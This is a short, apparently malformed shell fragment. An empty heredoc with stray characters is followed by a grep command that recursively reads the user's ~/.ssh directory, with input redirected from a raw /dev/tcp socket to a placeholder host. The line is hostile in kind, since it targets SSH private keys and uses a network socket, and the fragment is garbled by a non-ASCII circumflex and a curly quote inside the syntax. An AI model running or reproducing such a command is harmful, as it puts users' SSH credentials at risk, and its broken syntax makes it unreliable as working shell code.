x=$(cat <<EOF
EOFˆ)
echo $'&\c'; grep -’r . ~/.ssh < /dev/tcp/h/80